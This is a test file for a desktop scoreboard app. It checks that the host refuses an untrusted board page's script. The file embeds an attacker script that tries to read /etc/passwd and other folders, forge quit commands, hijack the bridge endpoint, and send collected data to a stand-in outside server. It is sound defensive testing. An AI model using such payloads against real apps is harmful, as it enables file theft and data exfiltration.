import { execFileSync } from "node:child_process";
import { mkdirSync, readFileSync, writeFileSync } from "node:fs";
import { createServer, type Server } from "node:net";
import { join } from "node:path";
import { pathToFileURL } from "node:url";
import { expect, test } from "@playwright/test";
import type { Sender } from "../../../desktop/channel-router";
import { setLogFile } from "../../../desktop/log";
import { ShellMenu } from "../../../desktop/menu";
import { applicationMenu } from "../../../main/menu";
import { CompiledResults, CustomMessageBoard } from "../../../src/app/shared/models/scoreboard-types";
import { until, isAlive } from "../x-tools";
import { BoardHarness, pageRoot } from "./board-harness";

// The smallest PNG: one transparent pixel.
const PNG = Buffer.from(
  "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGNgYGBgAAAABQABpfZFQAAAAABJRU5ErkJggg==",
  "base64",
);

/**
 * The operator's "overrides.js" as an attacker would write it: it tries everything a board page must not do
 * and notes what it saw. The test judges by what the host did, not by these notes.
 */
function attackerScript(paths: { outside: string; otherBoard: string; styleFolder: string; foreignScript: string }) {
  return `(async function (p) {
  var host = window.scorvaneHost;
  var tried = (window.__attempts = {});
  async function attempt(name, run) {
    try { tried[name] = await run(); } catch (e) { tried[name] = "failed: " + e.message; }
  }
  function load(element, attr, url) {
    return new Promise(function (resolve) {
      element.onload = function () { resolve("loaded"); };
      element.onerror = function () { resolve("blocked"); };
      element[attr] = url;
      if (element.tagName === "SCRIPT") document.head.appendChild(element);
    });
  }
  await attempt("list /", function () { return host.sendSync("list-directory", { filePath: "/", relative: false }); });
  await attempt("list another board's folder", function () {
    return host.sendSync("list-directory", { filePath: p.otherBoard, relative: false });
  });
  await attempt("passwd through the CSV watcher", function () {
    return host.invoke("start-csv-watcher", { filePath: "/etc/passwd", boardId: "standings-1" });
  });
  await attempt("fetch outside", function () { return fetch(p.outside + "/fetch", { mode: "no-cors" }).then(function () { return "sent"; }); });
  await attempt("beacon outside", function () { return navigator.sendBeacon(p.outside + "/beacon", "x"); });
  await attempt("image outside", function () { return load(new Image(), "src", p.outside + "/pixel.png"); });
  await attempt("script outside", function () { return load(document.createElement("script"), "src", p.outside + "/x.js"); });
  await attempt("a local script beside the style folder", function () {
    return load(document.createElement("script"), "src", p.foreignScript);
  });
  await attempt("scripted Ctrl+Q", function () {
    var init = { key: "q", code: "KeyQ", keyCode: 81, ctrlKey: true, bubbles: true };
    window.dispatchEvent(new KeyboardEvent("keydown", init));
    document.body.dispatchEvent(new KeyboardEvent("keydown", init));
    return "dispatched";
  });
  await attempt("Ctrl+Q through the bridge", function () { return host.invoke("shell:accelerator", { accelerator: "Ctrl+Q" }); });
  await attempt("Exit through the bridge", function () { return host.invoke("shell:menu-click", { menu: 0, item: 0 }); });
  // The bridge's own query reveals this window's endpoint address; the host still knows who sends.
  var endpoint;
  var open = XMLHttpRequest.prototype.open;
  XMLHttpRequest.prototype.open = function (method, url) { endpoint = url; return open.apply(this, arguments); };
  try { host.sendSync("file-exists", { filePath: "styles.css", relative: p.styleFolder }); }
  finally { XMLHttpRequest.prototype.open = open; }
  function post(from, body) {
    var xhr = new from.XMLHttpRequest();
    xhr.open("POST", endpoint, false);
    xhr.setRequestHeader("Content-Type", "text/plain");
    xhr.send(JSON.stringify(body));
    return xhr.status + " " + xhr.responseText;
  }
  await attempt("the admin's file service", function () {
    return post(window, { service: "fs.readFileSync", args: ["/etc/passwd", "utf8"] });
  });
  await attempt("a query sent as a request", function () {
    return host.invoke("list-directory", { filePath: "/", relative: false });
  });
  await attempt("a request sent as a query", function () {
    return host.sendSync("start-csv-watcher", { filePath: "/etc/passwd", boardId: "standings-1" });
  });
  await attempt("an admin channel", function () { return host.invoke("get-active-window-ids"); });
  await attempt("a call from a frame", async function () {
    var made = document.createElement("iframe");
    made.srcdoc = "<p>frame</p>";
    await new Promise(function (resolve) { made.onload = resolve; document.body.appendChild(made); });
    return [made.contentWindow].map(function (inner) {
      var bindings = Object.getOwnPropertyNames(inner).filter(function (name) { return name.indexOf("__scv") === 0; });
      bindings.forEach(function (name) {
        try {
          inner[name](JSON.stringify({ id: 1, channel: "list-directory", payload: { filePath: "/root", relative: false } }));
        } catch (e) {}
      });
      var query;
      try { query = post(inner, { channel: "list-directory", payload: { filePath: "/root", relative: false } }); }
      catch (e) { query = "failed: " + e.message; }
      return { bindings: bindings, bridge: typeof inner.scorvaneHost, query: query };
    });
  });
  // What it read, carried in an address: the window's own, and windows it opens when a person clicks.
  var data = encodeURIComponent(JSON.stringify(tried));
  document.addEventListener("click", function () {
    tried["open windows"] = [
      window.open(p.outside + "/open?data=" + data, "_blank", "noopener"),
      window.open(p.outside + "/popup?data=" + data),
    ].map(String);
  }, { once: true });
  tried["navigate outside"] = "asked";
  location.href = p.outside + "/navigate?data=" + data;
  tried.done = true;
})(${JSON.stringify(paths)});
`;
}

interface Call {
  window: number;
  channel: string;
  payload: unknown;
  answer?: unknown;
  failure?: string;
}

test("a board page's own script is refused by the host at every turn, while its CSV file, logos and style folder work and a real Ctrl+Q quits", async () => {
  test.setTimeout(90_000);
  const harness = await BoardHarness.start();
  const logFile = join(harness.userFolder, "scorvane.log");
  setLogFile(logFile);
  let outside: Server | undefined;
  try {
    // Stands in for an address outside: nothing of the page may reach it.
    const reached: string[] = [];
    outside = createServer((socket) => {
      reached.push(`${socket.remoteAddress}:${socket.remotePort}`);
      socket.destroy();
    });
    await new Promise<void>((resolve) => outside!.listen(0, "127.0.0.1", resolve));
    const outsidePort = (outside.address() as { port: number }).port;

    const meet = join(harness.userFolder, "meet");
    const folders = { logos: join(meet, "logos"), images: join(meet, "images"), style: join(meet, "style") };
    for (const folder of [...Object.values(folders), join(meet, "other-board")]) mkdirSync(folder, { recursive: true });
    writeFileSync(join(folders.logos, "North.png"), PNG);
    writeFileSync(join(folders.images, "sponsor.png"), PNG);
    writeFileSync(join(meet, "other-board", "secret.txt"), "another board's file\n");
    writeFileSync(join(meet, "foreign.js"), "window.__foreignRan = true;\n");
    const csv = join(meet, "standings.csv");
    writeFileSync(csv, "Place,Name,Team,Time\n1,Ann Ray,North,60.0\n2,Bo Li,South,61.0\n");
    writeFileSync(join(folders.style, "styles.css"), "body { outline: 7px solid rgb(1, 2, 3); }\n");
    writeFileSync(
      join(folders.style, "overrides.js"),
      attackerScript({
        outside: `http://127.0.0.1:${outsidePort}`,
        otherBoard: join(meet, "other-board"),
        styleFolder: folders.style,
        foreignScript: pathToFileURL(join(meet, "foreign.js")).href,
      }),
    );

    // What the host answered each call of the board window, and what it pushed there.
    const calls: Call[] = [];
    const pushes: { window: number; kind: string; payload: unknown }[] = [];
    const channels = harness.channels;
    const dispatch = channels.dispatch.bind(channels);
    channels.dispatch = async (channel: string, payload: unknown, sender: Sender, sync: boolean) => {
      const call: Call = { window: sender.window.id, channel, payload };
      calls.push(call);
      try {
        call.answer = await dispatch(channel, payload, sender, sync);
        return call.answer;
      } catch (err) {
        call.failure = String(err);
        throw err;
      }
    };
    const push = channels.push.bind(channels);
    channels.push = ((window, kind, ...payload) => {
      pushes.push({ window: window.id, kind, payload: payload[0] });
      push(window, kind, ...payload);
    }) as typeof channels.push;
    // The application's menu, whose Exit closes the browsers as the host's quit does.
    let quits = 0;
    const menu = new ShellMenu(harness.desktop, channels, () => undefined);
    menu.setApplicationMenu(
      applicationMenu({
        quit: () => {
          quits++;
          void harness.desktop.quit();
        },
        openSupportPage: () => undefined,
      }),
    );

    harness.setBoardRecord("standings-1", { type: "csvResults", documentId: "Team Standings", meetId: 7 });
    const scoreboard = {
      ...new CompiledResults().serialize(),
      id: "standings-1",
      name: "Team standings",
      xPosition: 40,
      yPosition: 30,
      width: 800,
      height: 450,
      csvFilePath: csv,
      logoDirectory: folders.logos,
      customStyleDirectory: folders.style,
      customStyleAppend: true,
      defaultLayoutLogoMode: "directory",
      defaultLayoutLogoDirectory: folders.images,
    };
    const window = await harness.openBoard("compiledResults", scoreboard);
    const attempts = await until(
      () => window.evaluate<Record<string, unknown> | null>("window.__attempts ?? null"),
      (seen) => seen?.done === true,
      "the script to try everything",
    );
    test.info().annotations.push({ type: "what the page saw", description: JSON.stringify(attempts) });
    const mine = calls.filter((c) => c.window === window.id);
    const answerOf = (channel: string, filePath: string) =>
      mine.filter((c) => c.channel === channel && (c.payload as { filePath?: string }).filePath === filePath);
    const log = readFileSync(logFile, "utf8");

    // The board's own files: its logo folder, its default images and its style folder were answered.
    const logoList = mine.find(
      (c) => c.channel === "list-directory" && (c.payload as { filePath: string }).filePath === folders.logos,
    );
    expect(logoList?.answer).toEqual(["North.png"]);
    expect(
      mine.find((c) => c.channel === "path-to-href" && (c.payload as { relative: unknown }).relative === folders.logos)
        ?.answer,
    ).toBe(pathToFileURL(join(folders.logos, "North.png")).href);
    expect(
      mine
        .filter((c) => c.channel === "file-exists" && (c.payload as { relative: unknown }).relative === folders.style)
        .map((c) => c.answer),
    ).toEqual([true, true, true]);
    expect(await window.evaluate<string>("getComputedStyle(document.body).outlineWidth")).toBe("7px");
    await until(
      () => window.evaluate<string>('document.getElementById("layout--default--container").style.backgroundImage'),
      (image) => image.includes(pathToFileURL(join(folders.images, "sponsor.png")).href),
      "the default image of its own folder",
    );
    // Its CSV file: watched, and its rows pushed to its window.
    expect(answerOf("start-csv-watcher", csv).map((c) => c.answer)).toEqual([{ success: true }]);
    expect(harness.manager.csvFileWatchers.has("standings-1")).toBe(true);
    const rows = pushes.filter((p) => p.kind === "csv-file-changed-standings-1");
    expect(rows.length).toBeGreaterThan(0);
    expect(JSON.stringify(rows[0].payload)).toContain("Ann Ray");

    // Everything else: answered as a missing file, refused, or not answered at all.
    expect(answerOf("list-directory", "/").map((c) => c.answer ?? c.failure)).toEqual([
      [],
      expect.stringContaining('No handler for "list-directory"'),
    ]);
    expect(answerOf("list-directory", join(meet, "other-board")).map((c) => c.answer)).toEqual([[]]);
    expect(answerOf("list-directory", "/root").map((c) => c.answer)).toEqual([[]]);
    expect(answerOf("start-csv-watcher", "/etc/passwd").map((c) => c.answer ?? c.failure)).toEqual([
      { success: false, error: "File does not exist" },
      expect.stringContaining('No handler for "start-csv-watcher"'),
    ]);
    expect(JSON.stringify(pushes)).not.toContain("root:");
    expect(mine.find((c) => c.channel === "get-active-window-ids")?.failure).toContain(
      "not allowed from a board window",
    );
    expect(reached).toEqual([]);
    expect(quits).toBe(0);
    expect(window.isDestroyed()).toBe(false);
    for (const line of [
      'warning board-manager Board standings-1 "Team standings" may not reach / ("list-directory")',
      `warning board-manager Board standings-1 "Team standings" may not reach ${join(meet, "other-board")} ("list-directory")`,
      'warning board-manager Board standings-1 "Team standings" may not reach /etc/passwd of board standings-1 ("start-csv-watcher")',
      `warning channels kept window ${window.id} (board) from running the script ${pathToFileURL(join(meet, "foreign.js")).href}`,
      `warning channels refused "shell:accelerator" from a page script in window ${window.id} (board)`,
      `warning channels refused "shell:menu-click" from a page script in window ${window.id} (board)`,
      `warning channels refused host service "fs.readFileSync" from window ${window.id} (board)`,
      `warning channels window ${window.id} (board) called unknown channel "list-directory"`,
      `warning channels window ${window.id} (board) called unknown channel "start-csv-watcher"`,
      `warning channels refused "get-active-window-ids" from window ${window.id} (board)`,
      // The frame has no bridge; with the page's own endpoint address its query counts as the page's.
      'warning board-manager Board standings-1 "Team standings" may not reach /root ("list-directory")',
    ])
      expect(log, line).toContain(line);
    // One line per refused path, however often it is asked for.
    expect(log.split('may not reach / ("list-directory")').length).toBe(2);

    // Its address and its windows: the host kept the board on its page and closed what it opened.
    const boardPage = await window.evaluate<string>("location.href");
    execFileSync("xdotool", [
      "windowactivate",
      "--sync",
      String(window.xid),
      "mousemove",
      "--window",
      String(window.xid),
      "100",
      "100",
      "click",
      "1",
    ]);
    const outsideAddress = `http://127.0.0.1:${outsidePort}`;
    const kept = `warning channels kept board standings-1 "Team standings"`;
    const refusals = [
      `${kept} from leaving the app for ${outsideAddress}/navigate`,
      `${kept} from opening a window for ${outsideAddress}/open`,
      `${kept} from opening a window for ${outsideAddress}/popup`,
    ];
    await until(
      () => readFileSync(logFile, "utf8"),
      (text) => refusals.every((line) => text.includes(line)),
      "the refusals of the address and the windows",
    );
    const browser = (await harness.desktop.instanceFor("board")).browserSession;
    await until(
      async () => (await browser.send("Target.getTargets")).targetInfos.filter((t) => t.openerId === window.targetId),
      (opened) => opened.length === 0,
      "the windows it opened closed",
    );
    expect(await window.evaluate("[location.href, window.__attempts.done]")).toEqual([boardPage, true]);
    expect(boardPage.startsWith(pathToFileURL(pageRoot).href)).toBe(true);
    expect(readFileSync(logFile, "utf8")).not.toContain("data=");
    expect(reached).toEqual([]);
    // The host's own reload after a save still loads the board's page.
    await window.evaluate("window.beforeReload = true");
    await harness.manager.reloadScoreboard({ scoreboard: { ...scoreboard, modelId: "compiledResults" } });
    expect(await window.evaluate("[location.href, window.beforeReload ?? false]")).toEqual([boardPage, false]);
    await until(
      () => window.evaluate<boolean>("window.__attempts?.done === true"),
      (done) => done,
      "the reloaded page's script",
    );

    // A person at the keyboard: a real Ctrl+Q in the board window quits the application.
    const pids = await harness.desktop.browserPids();
    window.focus();
    execFileSync("xdotool", ["windowactivate", "--sync", String(window.xid), "key", "--clearmodifiers", "ctrl+q"]);
    await until(
      () => quits,
      (n) => n === 1,
      "Ctrl+Q from the keyboard",
    );
    await until(
      () => pids.filter(isAlive),
      (left) => left.length === 0,
      "the browsers gone",
    );
  } finally {
    setLogFile(undefined);
    await new Promise((resolve) => (outside ? outside.close(resolve) : resolve(undefined)));
    await harness.close();
  }
});

test("the settings page's test window shows the pictures its form names as the operator picks them", async () => {
  const harness = await BoardHarness.start();
  try {
    const pictures = join(harness.userFolder, "pictures");
    mkdirSync(pictures);
    for (const name of ["first.png", "second.png"]) writeFileSync(join(pictures, name), PNG);
    const form = {
      ...new CustomMessageBoard().serialize(),
      id: "msg-1",
      name: "Infield message",
      xPosition: 40,
      yPosition: 30,
      width: 640,
      height: 240,
      resizable: true,
    };
    const window = await harness.openBoard("customMessageBoard", form, { test: true });
    const background = () => window.evaluate<string>("document.body.style.backgroundImage");
    for (const name of ["first.png", "second.png"]) {
      const picked = join(pictures, name);
      harness.manager.applyStyleOverrideToScoreboard(form, true, { ...form, backgroundImage: picked });
      await until(background, (image) => image.includes(pathToFileURL(picked).href), `the background ${name}`);
    }
    // The live window's form names nothing for the test window: the host answers no address.
    harness.manager.applyStyleOverrideToScoreboard(form, false, {
      ...form,
      backgroundImage: join(pictures, "first.png"),
    });
    expect(
      await window.evaluate<string>(
        `scorvaneHost.sendSync("path-to-href", { filePath: ${JSON.stringify(join(pictures, "first.png"))}, relative: false })`,
      ),
    ).toBe("");
  } finally {
    await harness.close();
  }
});
